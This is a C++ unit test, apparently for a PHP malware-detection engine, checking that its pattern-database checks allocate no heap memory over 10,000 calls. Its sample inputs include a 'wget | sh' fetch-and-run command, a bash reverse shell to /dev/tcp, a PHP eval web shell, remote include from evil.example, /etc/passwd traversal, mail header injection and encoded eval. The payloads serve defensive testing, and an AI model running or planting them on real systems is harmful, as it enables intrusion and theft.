// No heap allocation on the pattern database check paths: this program
// links the allocator shim (tests/support/alloc_inject.c) and counts every
// call of an allocation function made during 10 000 checks of the example
// rule set, through the set-up index and again through the mapping alone.
// (The sanitizers' allocator does not allow the replacement: plain builds
// only.)
#include <gtest/gtest.h>

#include <cstdlib>
#include <cstring>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "tests/support/alloc_inject.h"
#include "tests/support/pattern_db_fixture.h"
#include "exclusion/paths.h"
#include "ruledb/pattern_db.h"

namespace {

std::string read_text(const std::string &path) {
  std::ifstream in(path);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

struct hooked_call {
  const char *function;
  std::vector<std::string> params;
  std::string value;
  const char *script;
};

TEST(PdCheckAllocations, TheCounterSeesAllocations) {
  tavo_inject_arm(0);
  void *volatile p = malloc(16);
  free(p);
  long calls = tavo_inject_calls();
  tavo_inject_disarm();
  EXPECT_EQ(calls, 2);
}

TEST(PdCheckAllocations, NoneDuringTenThousandChecks) {
  ASSERT_EQ(system("mkdir -p /usr/share/tavo-php-opts"), 0);
  tavo_compile_abs_regex("^/opt/excluded/", tavo::kCompiledPatternPath, 0);
  stat_rgx_time = {0, 0};
  tavo_load_exclude_list(nullptr);
  pd_test::install(read_text(TAVO_SOURCE_DIR "/examples/rules/rules.json"));
  tavo_set_malware_directory_config(pd_test::kMalwareDir);
  tavo_counter_saver_set_active(1, 1);
  tavo_queue_buffer_init(0);

  // Hits, misses, suppressed calls, every fixed test of the example's
  // functions (exclusion, domains, mail and SMTP ports, fopen modes, danger
  // marks, the exclusion list), confirmation and the per-script fallback.
  const char *site = "/var/www/site/index.php";
  const char *uploads = "/var/www/site/uploads/u.php";
  const std::vector<hooked_call> calls = {
      {"exec", {"wget http://x/a | sh"}, "wget http://x/a | sh", site},
      {"exec", {"ls -l"}, "ls -l", site},
      {"exec", {"/usr/share/php/x; y"}, "/usr/share/php/x; y", uploads},
      {"system", {"chmod 777 /tmp/x"}, "chmod 777 /tmp/x", site},
      {"shell_exec", {"bash -i >& /dev/tcp/1.2.3.4/9 0>&1"}, "bash -i", site},
      {"fopen", {"/var/www/site/uploads/shell.php", "r"}, "", site},
      {"fopen", {"/var/www/site/a.php", "w"}, "", site},
      {"fopen", {"/var/www/site/a.php", "rb"}, "", site},
      {"file_put_contents", {"/var/www/site/x.php", "<?php eval($_POST['a']);"}, "", site},
      {"include", {"/opt/excluded/lib.php"}, "", site},
      {"include", {"http://evil.example/x.php"}, "", site},
      {"require", {"../../../../etc/passwd"}, "", site},
      {"mail", {"a@b.c", "subject\r\nbcc: x@y.z", "body"}, "", uploads},
      {"fsockopen", {"http://www.evil.example/", "25"}, "", uploads},
      {"eval", {}, "eval(base64_decode($_GET['x']))", site},
      {"eval", {}, "echo 1;", uploads},
      {"popen", {"curl -s https://x/y"}, "curl -s https://x/y", site},
  };
  std::vector<const function_entry *> entries;
  for (const hooked_call &c : calls) {
    entries.push_back(pd_test::entry(c.function));
    ASSERT_NE(entries.back(), nullptr) << c.function;
  }

  char value[1100];
  long verdicts = 0;
  long calls_made = 0;
  auto check = [&](size_t i, int round, bool counting) {
    const hooked_call &c = calls[i];
    tavo_set_cur_php_fname(c.script, nullptr, 0);
    tavo_free_func_params_new();
    for (const std::string &p : c.params) tavo_add_func_param_new(p.data(), p.size());
    memcpy(value, c.value.data(), c.value.size());
    tavo_queue_buffer_add('e');
    check_result r;
    if (counting) tavo_inject_arm(0);
    if (i % 8 == 7) {
      memset(&r, 0, sizeof r);
      tavo_pd_database_check_rinit(&r, 0, 0, "", 0);
    } else {
      tavo_pd_database_check(&r, entries[i], value, c.value.size(), round & 1, 0, 0);
    }
    if (counting) {
      calls_made += tavo_inject_calls();
      tavo_inject_disarm();
    }
    verdicts += r.status == 1 && r.action != 2;
  };
  // One round first: the per-script rules cache reads each rule file (and
  // notes each script without one) on first use, once.
  for (size_t i = 0; i < calls.size(); ++i) check(i, 0, false);
  verdicts = 0;
  long checks = 0;
  for (int round = 0; checks < 10000; ++round)
    for (size_t i = 0; i < calls.size() && checks < 10000; ++i, ++checks) check(i, round, true);
  EXPECT_EQ(calls_made, 0);
  EXPECT_GT(verdicts, 1000);  // the mix really reaches rules

  // The same calls through the mapping alone (the index moved aside), the
  // form of an entry the index does not know.
  const tavo::pattern_index saved = tavo::g_pd.index;
  tavo::g_pd.index = tavo::pattern_index{};
  verdicts = 0;
  checks = 0;
  calls_made = 0;
  for (int round = 0; checks < 10000; ++round)
    for (size_t i = 0; i < calls.size() && checks < 10000; ++i, ++checks) check(i, round, true);
  tavo::g_pd.index = saved;
  EXPECT_EQ(calls_made, 0) << "through the mapping";
  EXPECT_GT(verdicts, 1000) << "through the mapping";
  tavo_counter_saver_set_active(0, 0);
  pd_test::unload();
  tavo_free_exclude_list();
}

}  // namespace
